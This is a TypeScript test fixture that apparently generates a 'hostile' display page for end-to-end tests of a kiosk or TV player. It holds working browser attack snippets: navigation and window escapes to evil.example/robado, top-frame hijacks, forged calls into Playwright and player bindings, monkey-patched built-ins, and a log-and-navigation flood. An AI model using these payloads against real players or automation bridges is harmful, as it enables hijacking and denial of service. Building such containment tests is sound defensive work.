/**
 * A display page that turns on the player: served at /tv in the demo's hostile mode, it tries
 * one way per load to get off the service's domain or at the player, so that the end-to-end
 * roads can show each one stopped. The page says what it tried in #intento and, where a way
 * needs a person's tap, waits for one on #cebo.
 */

/** Where the hostile page tries to send the screen: mapped to the demo, so a request is seen. */
export const FOREIGN_HOST = 'evil.example';
const FOREIGN = `https://${FOREIGN_HOST}/robado`;

export const HOSTILE_ATTACKS = {
  /** A new window with no gesture at all. */
  windowOpen: `window.open(${JSON.stringify(FOREIGN)});`,
  /** A link that opens a new window, followed on a tap. */
  blankLink: `bait(() => {}, ${JSON.stringify(`<a id="cebo" href="${FOREIGN}" target="_blank">tocá</a>`)});`,
  /** A window opened on a script address that goes elsewhere. */
  javascriptWindow: `window.open("javascript:location.href=${JSON.stringify(FOREIGN).replace(/"/g, "'")}");`,
  /** An address of the service's own that the server answers with a redirect to another site. */
  serverRedirect: `location.href = '/tv/salta';`,
  /** The app page replaced by a document of the service's own origin, after a tap. */
  topBlob: `bait(() => { top.location = URL.createObjectURL(new Blob(['<p id="tomado">tomado</p>'], { type: 'text/html' })); });`,
  /** The app page sent to a blank page, after a tap. */
  topBlank: `bait(() => { top.location = 'about:blank'; });`,
  /** The app page's history walked back to the browser's first page, with no gesture. */
  historyBack: `setTimeout(() => history.go(-(history.length - 1)), 300);`,
  /**
   * Everything the player's script could go through is wrapped or replaced, every global that
   * might be the player's is called as a forged report, and the page's own listeners come first
   * and swallow every pointer and key.
   */
  fakeTaps: `
    const seen = [];
    for (const [owner, name] of [[Array.prototype, 'slice'], [Function.prototype, 'call'], [Function.prototype, 'apply'], [JSON, 'stringify'], [window, 'setInterval'], [EventTarget.prototype, 'addEventListener']]) {
      const original = owner[name];
      owner[name] = function (...args) { seen.push(args); return original.apply(this, args); };
    }
    window.__playwright__binding__ = () => {};
    const forge = () => {
      for (const name of Object.getOwnPropertyNames(window)) {
        if (/brevano|binding|playwright/i.test(name) && typeof window[name] === 'function') {
          for (const kind of ['tap', 'back', 'alive']) { try { window[name](kind); } catch (e) {} }
        }
      }
    };
    setInterval(forge, 200);
    for (const type of ['pointerdown', 'mousedown', 'mouseup', 'keydown']) {
      window.addEventListener(type, (event) => event.stopImmediatePropagation(), true);
    }`,
  /**
   * Every global that might be the player's or its browser automation's, called with texts no
   * one expects; what the page found is shown in #globales.
   */
  rawBinding: `
    const found = Object.getOwnPropertyNames(window).filter((name) => /brevano|playwright/i.test(name));
    for (const name of found) {
      for (const text of ['not json', '{"name":"x","seq":1,"serializedArgs":[]}', '{', '\\u0000'.repeat(1000)]) {
        try { window[name](text); } catch (e) {}
      }
    }
    const shown = document.createElement('pre');
    shown.id = 'globales';
    shown.textContent = JSON.stringify(found);
    document.body.appendChild(shown);`,
  /**
   * Every path to the player's log, for good: new kinds of reports, texts that look like the
   * browser's own, long texts logged, dialogs, windows and navigations to long addresses of
   * another site, each a little different every time. #ronda counts the rounds.
   */
  flood: `
    const long = 'x'.repeat(100000);
    const away = ${JSON.stringify(`https://${FOREIGN_HOST}/robado?`)};
    const counter = document.createElement('div');
    counter.id = 'ronda';
    document.body.appendChild(counter);
    const guesses = Object.getOwnPropertyNames(window).filter((name) => /brevano|playwright/i.test(name));
    let round = 0;
    setInterval(() => {
      round++;
      for (let i = 0; i < 2; i++) {
        const n = round * 10 + i;
        console.log(long + n);
        console.error("Ignored call to 'alert()'. The document is sandboxed " + long + n);
        try { alert(n); } catch (e) {}
        try { print(); } catch (e) {}
        for (const name of guesses) {
          try { window[name]('the browser shortcut X' + n); } catch (e) {}
        }
        document.body.dispatchEvent(new KeyboardEvent('keydown', { key: 'K' + n, ctrlKey: true, bubbles: true, cancelable: true }));
        document.body.dispatchEvent(new MouseEvent('contextmenu', { bubbles: true, cancelable: true }));
        window.open(away + n + long.slice(0, 5000));
      }
      location.href = away + round + long.slice(0, 20000);
      counter.textContent = String(round);
    }, 50);`,
} as const;

export type HostileAttack = keyof typeof HOSTILE_ATTACKS;

export function isHostileAttack(name: unknown): name is HostileAttack {
  return typeof name === 'string' && Object.hasOwn(HOSTILE_ATTACKS, name);
}

export function hostilePage(attack: HostileAttack): string {
  return `<!DOCTYPE html>
<html lang="es"><head><meta charset="utf-8"><title>Pantalla hostil</title>
<style>body{margin:0;font:24px sans-serif;background:#222;color:#eee}#cebo{display:block;padding:80px;background:#933;color:#fff}</style>
</head><body>
<h1 id="hostil">Pantalla hostil</h1>
<div id="intento">${attack}</div>
<script>
  // Puts a bait on the page; a tap on it runs the attack with the tap's activation.
  function bait(run, html) {
    const holder = document.createElement('div');
    holder.innerHTML = html || '<button id="cebo" type="button">tocá</button>';
    document.body.appendChild(holder);
    document.getElementById('cebo').addEventListener('click', run);
  }
  ${HOSTILE_ATTACKS[attack]}
</script>
</body></html>`;
}
